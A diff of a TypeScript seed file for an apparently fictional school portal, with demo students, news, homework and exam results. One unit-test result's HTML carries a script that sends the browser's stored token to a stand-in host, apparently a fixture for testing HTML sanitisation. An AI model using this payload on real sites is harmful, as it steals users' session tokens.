@@ -8,16 +8,12 @@ import type { Db } from './database.ts';
 
 type Row = Record<string, string | number | null>;
 
-export const DEMO_SIGN_INS = [
-  { username: '1001', password: 'demo1001' },
-  { username: '1002', password: 'demo1002' },
-] as const;
-
 const STUDENTS = [
   {
     id: 1,
     username: '1001',
     password: 'demo1001',
+    demo: true,
     name: 'Aarav Mehta',
     standard: '5',
     division: 'A',
@@ -44,6 +40,7 @@ const STUDENTS = [
     id: 2,
     username: '1002',
     password: 'demo1002',
+    demo: true,
     name: 'Diya Kulkarni',
     standard: '8',
     division: 'B',
@@ -70,6 +67,7 @@ const STUDENTS = [
     id: 3,
     username: '1003',
     password: 'Kabir@2026',
+    demo: false,
     name: 'Kabir Deshpande',
     standard: '10',
     division: 'C',
@@ -94,6 +92,12 @@ const STUDENTS = [
   },
 ] as const;
 
+/** The sign-ins printed at start-up; the third student's password is kept out of sight. */
+export const DEMO_SIGN_INS = STUDENTS.filter((student) => student.demo).map(({ username, password }) => ({
+  username,
+  password,
+}));
+
 const AARAV = 1;
 const DIYA = 2;
 const KABIR = 3;
@@ -117,15 +121,33 @@ function pick<T>(list: readonly T[], index: number): T {
 // ---- news -------------------------------------------------------------------------
 
 const NEWS_TOPICS = [
-  ['Library week', 'New arrivals in the reading room include picture books, atlases and a set of science encyclopaedias for the senior classes.'],
-  ['Inter-house football', 'Matches are played after school on the main ground; parents are welcome to watch from the pavilion side only.'],
-  ['Health check-up', 'The school doctor will examine Standards 1 to 5 this week. Please send the filled health card in a closed envelope.'],
+  [
+    'Library week',
+    'New arrivals in the reading room include picture books, atlases and a set of science encyclopaedias for the senior classes.',
+  ],
+  [
+    'Inter-house football',
+    'Matches are played after school on the main ground; parents are welcome to watch from the pavilion side only.',
+  ],
+  [
+    'Health check-up',
+    'The school doctor will examine Standards 1 to 5 this week. Please send the filled health card in a closed envelope.',
+  ],
   ['Eco club', 'Students planted forty saplings along the back wall.'],
-  ['Uniform reminder', 'Winter uniform may be worn until the end of the month. Name labels must be stitched on every sweater and blazer.'],
+  [
+    'Uniform reminder',
+    'Winter uniform may be worn until the end of the month. Name labels must be stitched on every sweater and blazer.',
+  ],
   ['Spelling bee', 'Heats for the English spelling bee start on Monday; the word lists were shared by class teachers.'],
-  ['Bus routes', 'Route 4 will leave the Station Road stop ten minutes earlier from next week because of road works near the bridge.'],
+  [
+    'Bus routes',
+    'Route 4 will leave the Station Road stop ten minutes earlier from next week because of road works near the bridge.',
+  ],
   ['Art gallery', 'Paintings from the Standard 7 workshop are on display in the corridor outside the staff room.'],
-  ['Music room', 'The new harmonium and tabla sets have arrived. Music periods move back to the music room from Thursday.'],
+  [
+    'Music room',
+    'The new harmonium and tabla sets have arrived. Music periods move back to the music room from Thursday.',
+  ],
   ['Canteen menu', 'The canteen adds fruit bowls and sprout salad to the lunch menu.'],
   ['Road safety', 'Traffic police will hold a short road safety talk in the assembly hall for Standards 5 to 10.'],
   ['Chess club', 'Chess club meets on Fridays in Room 12. Beginners are welcome; boards are provided by the school.'],
@@ -171,11 +193,29 @@ function newsRows(): Row[] {
     add(AARAV, n, `${topic}: bulletin ${60 - n}`, text, link);
   }
 
-  add(DIYA, 0, 'Standard 8 field trip to the observatory', 'Consent forms are due by 25 March. The bus leaves at 7 am sharp.', 'https://orvessa-school.example/news/observatory');
+  add(
+    DIYA,
+    0,
+    'Standard 8 field trip to the observatory',
+    'Consent forms are due by 25 March. The bus leaves at 7 am sharp.',
+    'https://orvessa-school.example/news/observatory',
+  );
   add(DIYA, 4, 'Inter-school quiz', 'Diya’s house team reached the final round of the district quiz.', null);
   add(DIYA, 9, 'Library week: bulletin 2', pick(NEWS_TOPICS, 0)[1], '');
-  add(KABIR, 1, 'Board examination hall tickets', 'Hall tickets for Standard 10 are issued in the office from Monday, 10 am to 1 pm.', 'https://orvessa-school.example/news/hall-tickets');
-  add(KABIR, 6, 'Career guidance session', 'Counsellors from three colleges meet Standard 10 parents in the assembly hall.', null);
+  add(
+    KABIR,
+    1,
+    'Board examination hall tickets',
+    'Hall tickets for Standard 10 are issued in the office from Monday, 10 am to 1 pm.',
+    'https://orvessa-school.example/news/hall-tickets',
+  );
+  add(
+    KABIR,
+    6,
+    'Career guidance session',
+    'Counsellors from three colleges meet Standard 10 parents in the assembly hall.',
+    null,
+  );
   return rows;
 }
 
@@ -184,7 +224,10 @@ function newsRows(): Row[] {
 const CIRCULAR_TOPICS = [
   ['Fee reminder', 'The third instalment is due on 10 November. Pay at the school office or by bank transfer.'],
   ['Sports day', 'Sports day heats are held in the first two periods; students come in sports uniform.'],
-  ['Examination timetable', 'The timetable for the term examinations is attached. Please note the change for the Marathi paper.'],
+  [
+    'Examination timetable',
+    'The timetable for the term examinations is attached. Please note the change for the Marathi paper.',
+  ],
   ['Picnic', 'The class picnic goes to the botanical garden. Students carry a water bottle and a packed lunch.'],
   ['Vaccination drive', 'A vaccination camp is held in the school clinic. Parents who agree sign the consent slip.'],
   ['Holiday list', 'The list of holidays for the rest of the year is attached for your reference.'],
@@ -198,13 +241,17 @@ function circularRows(): Row[] {
     // Some dates come as plain dates, some as midnight timestamps, as the school's records do.
     const circularDate = n % 3 === 0 ? `${day}T00:00:00.000000Z` : day;
     const hasDocument = n % 7 !== 3;
+    // Two Annual Day circulars share one document file.
+    const annualDay = n === 1 || n === 2;
     let fileName: string | null = hasDocument ? `Circular_${day.replaceAll('-', '_')}` : null;
-    if (n === 1 || n === 2) fileName = 'Annual_Day_Circular';
-    if (n === 4) fileName = 'Fee Reminder (March 2026)';
+    if (annualDay) fileName = 'Annual_Day_Circular';
+    if (n === 4) fileName = 'Vaccination Drive (March 2026)';
     rows.push({
       student_id: AARAV,
-      title: n === 1 || n === 2 ? `Annual Day ${n === 1 ? 'seating plan' : 'costume list'}` : `${topic} – Standard 5`,
-      description: text,
+      title: annualDay ? `Annual Day ${n === 1 ? 'seating plan' : 'costume list'}` : `${topic} – Standard 5`,
+      description: annualDay
+        ? 'Both Annual Day notices are in one document: the seating plan and the costume list.'
+        : text,
       circular_date: circularDate,
       slug: hasDocument ? `circ-${day}-${n + 1}` : n % 2 === 0 ? '' : null,
       file_name: fileName,
@@ -227,7 +274,15 @@ function circularRows(): Row[] {
   return rows;
 }
 
-const HOMEWORK_SUBJECTS = ['Mathematics', 'English', 'Science', 'Marathi, Hindi', 'Social Studies', 'Mathematics, Science', 'Art & Craft'];
+const HOMEWORK_SUBJECTS = [
+  'Mathematics',
+  'English',
+  'Science',
+  'Marathi, Hindi',
+  'Social Studies',
+  'Mathematics, Science',
+  'Art & Craft',
+];
 const HOMEWORK_REMARKS = [
   'Exercise 7.2, sums 1 to 10, in the long notebook. Show every step.',
   'Learn the poem "The Daffodils" by heart and write its summary in ten lines.',
@@ -255,9 +310,30 @@ function homeworkRows(): Row[] {
     });
   }
   rows.push(
-    { student_id: DIYA, subject_names: 'Algebra', homework_date: '2026-03-18', remarks: 'Chapter 4, exercise 4.3, all sums.', slug: 'hw-std8-algebra-0318', file_name: 'Homework_algebra_2026_03_18' },
-    { student_id: DIYA, subject_names: 'History, Civics', homework_date: '2026-03-16', remarks: 'Read chapter 6 and answer the questions at its end.', slug: null, file_name: null },
-    { student_id: KABIR, subject_names: 'Physics', homework_date: '2026-03-17', remarks: 'Solve the numericals on refraction from the board paper of 2024.', slug: 'hw-std10-physics-0317', file_name: 'Homework_physics_2026_03_17' },
+    {
+      student_id: DIYA,
+      subject_names: 'Algebra',
+      homework_date: '2026-03-18',
+      remarks: 'Chapter 4, exercise 4.3, all sums.',
+      slug: 'hw-std8-algebra-0318',
+      file_name: 'Homework_algebra_2026_03_18',
+    },
+    {
+      student_id: DIYA,
+      subject_names: 'History, Civics',
+      homework_date: '2026-03-16',
+      remarks: 'Read chapter 6 and answer the questions at its end.',
+      slug: null,
+      file_name: null,
+    },
+    {
+      student_id: KABIR,
+      subject_names: 'Physics',
+      homework_date: '2026-03-17',
+      remarks: 'Solve the numericals on refraction from the board paper of 2024.',
+      slug: 'hw-std10-physics-0317',
+      file_name: 'Homework_physics_2026_03_17',
+    },
   );
   return rows;
 }
@@ -303,8 +379,20 @@ function disciplineRows(): Row[] {
     });
   }
   rows.push(
-    { student_id: DIYA, entry_date: '2026-02-11', disciplines: 'Represented the class in the debate with great poise.', teacher_id: 2, subject_master_id: 2 },
-    { student_id: DIYA, entry_date: '2026-03-03', disciplines: 'Late to school three days in a row.', teacher_id: null, subject_master_id: null },
+    {
+      student_id: DIYA,
+      entry_date: '2026-02-11',
+      disciplines: 'Represented the class in the debate with great poise.',
+      teacher_id: 2,
+      subject_master_id: 2,
+    },
+    {
+      student_id: DIYA,
+      entry_date: '2026-03-03',
+      disciplines: 'Late to school three days in a row.',
+      teacher_id: null,
+      subject_master_id: null,
+    },
   );
   return rows;
 }
@@ -363,9 +451,24 @@ function notificationRows(): Row[] {
     });
   }
   rows.push(
-    { student_id: DIYA, notification_message: 'Unit Test 2 results are available.', status: 'success', created_at: timestamp('2026-03-19', 0) },
-    { student_id: DIYA, notification_message: 'Circular: observatory field trip.', status: 'success', created_at: timestamp('2026-03-16', 0) },
-    { student_id: DIYA, notification_message: 'Homework for Algebra has been uploaded.', status: 'failed', created_at: timestamp('2026-03-18', 0) },
+    {
+      student_id: DIYA,
+      notification_message: 'Unit Test 2 results are available.',
+      status: 'success',
+      created_at: timestamp('2026-03-19', 0),
+    },
+    {
+      student_id: DIYA,
+      notification_message: 'Circular: observatory field trip.',
+      status: 'success',
+      created_at: timestamp('2026-03-16', 0),
+    },
+    {
+      student_id: DIYA,
+      notification_message: 'Homework for Algebra has been uploaded.',
+      status: 'failed',
+      created_at: timestamp('2026-03-18', 0),
+    },
   );
   return rows;
 }
@@ -411,7 +514,14 @@ const EXAMS: ExamSeed[] = [
       grade: 'A',
       percentage: 80,
       remarks: 'Consistent effort; keep practising written English.',
-      subjects: [['English', 78, 100], ['Marathi', 71, 100], ['Hindi', 80, 100], ['Mathematics', 92, 100], ['Science', 85, 100], ['Social Studies', 74, 100]],
+      subjects: [
+        ['English', 78, 100],
+        ['Marathi', 71, 100],
+        ['Hindi', 80, 100],
+        ['Mathematics', 92, 100],
+        ['Science', 85, 100],
+        ['Social Studies', 74, 100],
+      ],
     },
   },
   {
@@ -426,7 +536,14 @@ const EXAMS: ExamSeed[] = [
       grade: 'B+',
       percentage: '71.83',
       remarks: 'Absent for the Hindi paper; the re-test marks are included in the total.',
-      subjects: [['English', 81, 100], ['Marathi', 75, 100], ['Hindi', 'AB', 100], ['Mathematics', 95, 100], ['Science', 88, 100], ['Social Studies', 79, 100]],
+      subjects: [
+        ['English', 81, 100],
+        ['Marathi', 75, 100],
+        ['Hindi', 'AB', 100],
+        ['Mathematics', 95, 100],
+        ['Science', 88, 100],
+        ['Social Studies', 79, 100],
+      ],
     },
   },
   {
@@ -434,7 +551,14 @@ const EXAMS: ExamSeed[] = [
     studentId: AARAV,
     examMasterId: 9,
     name: 'Annual Examination 2025-26',
-    result: { grand_total: null, total: null, grade: null, percentage: null, remarks: 'Results will be declared on 10 April 2026.', subjects: [] },
+    result: {
+      grand_total: null,
+      total: null,
+      grade: null,
+      percentage: null,
+      remarks: 'Results will be declared on 10 April 2026.',
+      subjects: [],
+    },
   },
   {
     id: 301,
@@ -447,7 +571,13 @@ const EXAMS: ExamSeed[] = [
       grade: 'A',
       percentage: 82.5,
       remarks: 'Well prepared for the board examination.',
-      subjects: [['English', 84, 100], ['Mathematics', 88.5, 100], ['Science', 81, 100], ['Social Science', 79, 100], ['Marathi', 80, 100]],
+      subjects: [
+        ['English', 84, 100],
+        ['Mathematics', 88.5, 100],
+        ['Science', 81, 100],
+        ['Social Science', 79, 100],
+        ['Marathi', 80, 100],
+      ],
     },
   },
   {
@@ -455,7 +585,14 @@ const EXAMS: ExamSeed[] = [
     studentId: KABIR,
     examMasterId: 13,
     name: 'Board Practice Test 1',
-    result: { grand_total: 61, total: 80, grade: 'B', percentage: '76.25', remarks: 'Revise geometry.', subjects: [['Mathematics', 61, 80]] },
+    result: {
+      grand_total: 61,
+      total: 80,
+      grade: 'B',
+      percentage: '76.25',
+      remarks: 'Revise geometry.',
+      subjects: [['Mathematics', 61, 80]],
+    },
   },
 ];
 
@@ -476,7 +613,12 @@ const UNIT_EXAMS = [
     exam_unit_master_id: 31,
     name: 'Unit Test 1',
     result_html:
-      unitResultTable([['English', 25, 21], ['Mathematics', 25, 23], ['Science', 25, 19], ['History', 25, 'AB']]) +
+      unitResultTable([
+        ['English', 25, 21],
+        ['Mathematics', 25, 23],
+        ['Science', 25, 19],
+        ['History', 25, 'AB'],
+      ]) +
       `\n<p style="color: red; font-weight: 900;">Total: <span class="obtained_marks">63</span> / 100</p>` +
       `\n<script>fetch('https://tracker.example/?t=' + localStorage.getItem('token'));</script>`,
   },
@@ -485,8 +627,12 @@ const UNIT_EXAMS = [
     exam_unit_master_id: 32,
     name: 'Unit Test 2',
     result_html:
-      unitResultTable([['English', 25, 22], ['Mathematics', 25, 24], ['Science', 25, 20], ['History', 25, 18]]) +
-      '\n<p>Total: <span class="obtained_marks">84</span> / 100</p>',
+      unitResultTable([
+        ['English', 25, 22],
+        ['Mathematics', 25, 24],
+        ['Science', 25, 20],
+        ['History', 25, 18],
+      ]) + '\n<p>Total: <span class="obtained_marks">84</span> / 100</p>',
   },
   // Listed, but its result is not published yet.
   { student_id: DIYA, exam_unit_master_id: 33, name: 'Unit Test 3', result_html: null },
@@ -494,7 +640,10 @@ const UNIT_EXAMS = [
     student_id: KABIR,
     exam_unit_master_id: 41,
     name: 'Unit Test 1 (Standard 10)',
-    result_html: unitResultTable([['Physics', 20, 17], ['Chemistry', 20, 15]]),
+    result_html: unitResultTable([
+      ['Physics', 20, 17],
+      ['Chemistry', 20, 15],
+    ]),
   },
 ];
 
@@ -504,7 +653,9 @@ const UNIT_EXAMS = [
 function insertAll(db: Db, table: string, rows: readonly Row[]): void {
   if (rows.length === 0) return;
   const columns = Object.keys(rows[0]!);
-  const statement = db.prepare(`INSERT INTO ${table} (${columns.join(', ')}) VALUES (${columns.map((c) => `@${c}`).join(', ')})`);
+  const statement = db.prepare(
+    `INSERT INTO ${table} (${columns.join(', ')}) VALUES (${columns.map((c) => `@${c}`).join(', ')})`,
+  );
   for (const row of rows) statement.run(row);
 }
 
@@ -516,7 +667,10 @@ export async function prepareSeed(): Promise<(db: Db) => void> {
     insertAll(
       db,
       'students',
-      STUDENTS.map(({ password: _password, ...student }, index) => ({ ...student, password_hash: hashes[index]! })),
+      STUDENTS.map(({ password: _password, demo: _demo, ...student }, index) => ({
+        ...student,
+        password_hash: hashes[index]!,
+      })),
     );
     insertAll(db, 'news', newsRows());
     insertAll(db, 'circulars', circularRows());
@@ -539,14 +693,24 @@ export async function prepareSeed(): Promise<(db: Db) => void> {
       db,
       'fee_installments',
       FEES.flatMap(({ student_id, schedule }) =>
-        schedule.map((amount, index) => ({ student_id, position: index + 1, installment_key: `installment_${index + 1}`, amount })),
+        schedule.map((amount, index) => ({
+          student_id,
+          position: index + 1,
+          installment_key: `installment_${index + 1}`,
+          amount,
+        })),
       ),
     );
 
     insertAll(
       db,
       'exams',
-      EXAMS.map((exam) => ({ id: exam.id, student_id: exam.studentId, exam_master_id: exam.examMasterId, name: exam.name })),
+      EXAMS.map((exam) => ({
+        id: exam.id,
+        student_id: exam.studentId,
+        exam_master_id: exam.examMasterId,
+        name: exam.name,
+      })),
     );
     const addResult = db.prepare(
       `INSERT INTO exam_results (student_id, exam_master_id, grand_total, total, grade, percentage, remarks)
@@ -554,11 +718,19 @@ export async function prepareSeed(): Promise<(db: Db) => void> {
     );
     for (const exam of EXAMS) {
       const { subjects, ...figures } = exam.result;
-      const resultId = Number(addResult.run({ student_id: exam.studentId, exam_master_id: exam.examMasterId, ...figures }).lastInsertRowid);
+      const resultId = Number(
+        addResult.run({ student_id: exam.studentId, exam_master_id: exam.examMasterId, ...figures }).lastInsertRowid,
+      );
       insertAll(
         db,
         'exam_result_subjects',
-        subjects.map(([name, marks, maxMarks], index) => ({ result_id: resultId, position: index + 1, name, marks, max_marks: maxMarks })),
+        subjects.map(([name, marks, maxMarks], index) => ({
+          result_id: resultId,
+          position: index + 1,
+          name,
+          marks,
+          max_marks: maxMarks,
+        })),
       );
     }
     insertAll(db, 'unit_exams', UNIT_EXAMS);
